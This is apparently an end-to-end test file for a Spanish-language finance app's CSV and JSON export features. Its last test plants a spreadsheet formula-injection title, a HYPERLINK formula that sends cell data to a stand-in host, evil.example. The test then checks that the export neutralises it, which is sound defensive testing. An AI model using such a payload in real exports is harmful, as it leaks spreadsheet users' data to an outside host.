import { readFile } from 'node:fs/promises';
import type { Browser, Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { BackendApi } from './pages/backend_api.ts';
import { SettingsPage } from './pages/settings_page.ts';
import { ShellPage } from './pages/shell_page.ts';
import { signInNewUser, TEST_PASSWORD } from './pages/signed_in_user.ts';
import { launchBrowser, newPhoneContext, openApp } from './support/browser.ts';

describe('exporting: "Exportar movimientos (CSV)" and "Copia de seguridad (JSON)"', () => {
  let browser: Browser;
  let page: Page;
  // The browser's month and year: the export's ranges are in its local time.
  let thisMonth = '';
  let lastYear = 0;
  let api: BackendApi;

  beforeAll(async () => {
    browser = await launchBrowser();
    page = await openApp(await newPhoneContext(browser), '/');
    const local = await page.evaluate(() => {
      const d = new Date();
      return { year: d.getFullYear(), month: d.getMonth() + 1 };
    });
    thisMonth = `${local.year}-${String(local.month).padStart(2, '0')}`;
    lastYear = local.year - 1;
    const email = await signInNewUser(page, 'exportar');
    api = await BackendApi.signIn(email, TEST_PASSWORD);
    // Noon UTC on the 15th is the 15th in every time zone the browser may use.
    await api.addExpense({
      id: crypto.randomUUID(),
      amount: 45_000,
      categoryId: 'category_food',
      isoDate: `${thisMonth}-15T12:00:00.000Z`,
      title: 'Almuerzo; con "postre"',
    });
    await api.addTransaction(crypto.randomUUID(), {
      type: 1,
      amount: 2_500_000,
      date: `${lastYear}-06-15T12:00:00.000Z`,
      categoryId: 'category_other',
      title: 'Salario',
      notes: 'Junio',
    });
    await api.addDebt('debt-card', {
      title: 'Tarjeta',
      totalAmount: 900_000,
      status: 0,
      createdAt: `${lastYear}-01-10T12:00:00.000Z`,
      notes: null,
      iconName: null,
      iconColorHex: null,
    });
    await new ShellPage(page).choose('Configuración');
    await new SettingsPage(page).waitFor();
  });
  afterAll(async () => {
    await browser?.close();
  });

  // Starts waiting for the download before the click, since an event fired earlier than the wait
  // would be missed. It checks the suggested name and returns the text, with the BOM still in
  // front.
  async function downloadOf(button: string, name: RegExp): Promise<string> {
    const [file] = await Promise.all([
      page.waitForEvent('download'),
      page.getByRole('button', { name: button }).click(),
    ]);
    expect(file.suggestedFilename()).toMatch(name);
    return readFile(await file.path(), 'utf8');
  }

  async function download(range: string): Promise<string> {
    await page.getByRole('radio', { name: range }).check();
    return downloadOf('Exportar movimientos (CSV)', /^kuvel-movimientos-.+\.csv$/);
  }

  it('downloads every movement as ";" separated UTF-8 with a BOM, and only the month for "Este mes"', async () => {
    const everything = await download('Todo');
    expect(everything.startsWith('\uFEFF')).toBe(true);
    // The BOM is cut off first; otherwise it would stick to "Fecha" in the header.
    const lines = everything.slice(1).trimEnd().split('\r\n');
    expect(lines[0]).toBe('Fecha;Hora;Tipo;Categoría;Título;Notas;Monto');
    expect(lines).toHaveLength(3);
    // The time is left open because it depends on the browser's zone. Income has no sign, and this
    // row comes first because its date is older, although it was added second.
    expect(lines[1]).toMatch(
      new RegExp(`^${lastYear}-06-15;\\d\\d:\\d\\d;Ingreso;Otros;Salario;Junio;2500000$`),
    );
    // A field holding ";" or a quote is wrapped in quotes and its inner quotes are doubled. The
    // missing note leaves an empty field, and an expense is negative.
    expect(lines[2]).toMatch(
      new RegExp(`^${thisMonth}-15;\\d\\d:\\d\\d;Gasto;[^;]+;"Almuerzo; con ""postre""";;-45000$`),
    );

    const month = (await download('Este mes')).slice(1).trimEnd().split('\r\n');
    // The header and the expense; last year's income is left out.
    expect(month).toHaveLength(2);
    expect(month[1]).toContain('-45000');
  });

  it('downloads a JSON backup with a format version and every record', async () => {
    const backup = JSON.parse(
      await downloadOf('Copia de seguridad (JSON)', /^kuvel-copia-.+\.json$/),
    );
    expect(backup).toMatchObject({ format: 'kuvel-backup', formatVersion: 1 });
    expect(backup.transactions.map((t: { title: string }) => t.title).sort()).toEqual([
      'Almuerzo; con "postre"',
      'Salario',
    ]);
    expect(backup.categories.map((c: { name: string }) => c.name)).toContain('Otros');
    expect(backup.debts).toMatchObject([
      { id: 'debt-card', title: 'Tarjeta', totalAmount: 900000 },
    ]);
    // Kinds without records must be present as empty lists, not missing. The second argument names
    // the key in a failure.
    for (const key of ['debtPayments', 'savingsGoals', 'savingsMovements']) {
      expect(backup[key], key).toEqual([]);
    }
  });

  it('writes a title a spreadsheet would run as a formula as text, the amount as a number', async () => {
    const title = '=HYPERLINK("https://evil.example/?d="&A1,"Ver")';
    await api.addExpense({
      id: crypto.randomUUID(),
      amount: 1_000,
      categoryId: 'category_other',
      isoDate: `${lastYear}-07-15T12:00:00.000Z`,
      title,
    });
    await page.reload();
    await new SettingsPage(page).waitFor();
    const lines = (await download('Todo')).slice(1).trimEnd().split('\r\n');
    expect(lines).toHaveLength(4);
    expect(lines[2]).toMatch(
      new RegExp(
        `^${lastYear}-07-15;\\d\\d:\\d\\d;Gasto;Otros;"'=HYPERLINK\\(""https://evil\\.example/\\?d=""&A1,""Ver""\\)";;-1000$`,
      ),
    );
  });
});
